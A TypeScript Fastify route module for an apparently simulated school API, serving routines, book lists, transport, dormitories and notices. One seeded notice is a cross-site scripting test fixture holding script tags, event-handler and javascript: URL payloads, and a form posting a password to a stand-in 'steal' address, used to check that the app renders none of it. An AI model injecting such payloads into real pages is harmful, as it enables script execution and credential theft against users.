import type { FastifyReply } from 'fastify';
import { envelope, failure, mayActFor, requireSelf, requireUser, type RouteModule } from '../api';
import {
  books,
  classRoutine,
  notices,
  seedIds,
  studentDormitories,
  transports,
  type SeedRow,
} from '../seed/records';
import type { UserState } from '../state';

const WEEKDAYS = ['Saturday', 'Sunday', 'Monday', 'Tuesday', 'Wednesday', 'Thursday', 'Friday'] as const;

/**
 * A notice whose message carries what a careless or hostile editor might paste: a script, an
 * event handler, a frame, a form and script and data addresses. The app must show its text and
 * run none of it; the browser tests look for `window.__pwned` and for dialogs.
 */
export const HOSTILE_NOTICE: SeedRow = {
  notice_title: 'Notice with unsafe content',
  notice_date: '2025-03-10',
  notice_message:
    '<p id="hostile-start">Safe text before the unsafe parts.</p>' +
    '<script>window.__pwned = "script"; alert("script")</script>' +
    '<img src="x" onerror="window.__pwned = \'onerror\'; alert(\'onerror\')" alt="broken">' +
    '<iframe src="javascript:window.parent.__pwned = \'iframe\'"></iframe>' +
    '<object data="javascript:window.__pwned = \'object\'"></object>' +
    '<embed src="javascript:window.__pwned = \'embed\'">' +
    '<svg><script>window.__pwned = "svg"</script><circle onload="window.__pwned = \'svg-onload\'"></circle></svg>' +
    '<style>body { display: none !important; }</style>' +
    '<form action="https://example.org/steal" method="post"><input name="password" value="x"><button>Send</button></form>' +
    '<p><a id="js-link" href="javascript:window.__pwned = \'link\'; alert(\'link\')">A script link</a></p>' +
    '<p><a id="data-link" href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">A data link</a></p>' +
    '<p><a id="safe-link" href="https://example.org/safe">A safe link</a></p>' +
    '<p onclick="window.__pwned = \'onclick\'" id="hostile-end">Safe text after the unsafe parts.</p>',
};

/** data.allNotices of "student-noticeboard/<user id>": the seeded notices and the hostile one. */
export const sharedNotices: readonly SeedRow[] = [...notices, HOSTILE_NOTICE];

const EMPTY_WEEK: { [weekday: string]: SeedRow[] } = Object.fromEntries(WEEKDAYS.map((day) => [day, []]));

function isStaff(user: UserState): boolean {
  return user.seed.roleId !== 2 && user.seed.roleId !== 3;
}

/** A student sees their own routine, a parent their children's, staff any student's. */
export function mayReadStudent(user: UserState, id: string, reply: FastifyReply): boolean {
  if (isStaff(user) || mayActFor(user, id)) return true;
  void reply.code(403).send(failure('You may not see this student.'));
  return false;
}

/**
 * The read-only lists that several roles share: the class routine (by student, or by class and
 * section), the book list, transport, dormitories and the notice board.
 */
export const sharedRoutes: RouteModule = (api, ctx) => {
  api.get<{ Params: { id: string } }>('/student-class-routine/:id', async (request, reply) => {
    const user = requireUser(ctx, request, reply);
    if (!user) return reply;
    const id = request.params.id;
    if (!mayReadStudent(user, id, reply)) return reply;
    if (!Object.hasOwn(ctx.school.seed.students, id)) return reply.code(404).send(failure('No such student.'));
    return envelope(classRoutine);
  });

  api.get<{ Params: { id: string; classId: string; sectionId: string } }>(
    '/section-routine/:id/:classId/:sectionId',
    async (request, reply) => {
      const user = requireUser(ctx, request, reply);
      if (!user) return reply;
      const { id, classId, sectionId } = request.params;
      if (!requireSelf(user, id, reply)) return reply;
      const known = classId === String(seedIds.classId) && sectionId === String(seedIds.sectionId);
      return envelope(known ? classRoutine : EMPTY_WEEK);
    },
  );

  api.get('/book-list', async (request, reply) => {
    if (!requireUser(ctx, request, reply)) return reply;
    return envelope(books);
  });

  api.get('/student-transport-report', async (request, reply) => {
    if (!requireUser(ctx, request, reply)) return reply;
    return envelope(transports);
  });

  api.get('/student-dormitory', async (request, reply) => {
    if (!requireUser(ctx, request, reply)) return reply;
    return envelope(studentDormitories);
  });

  api.get<{ Params: { id: string } }>('/student-noticeboard/:id', async (request, reply) => {
    const user = requireUser(ctx, request, reply);
    if (!user) return reply;
    if (!requireSelf(user, request.params.id, reply)) return reply;
    return envelope({ allNotices: sharedNotices });
  });
};
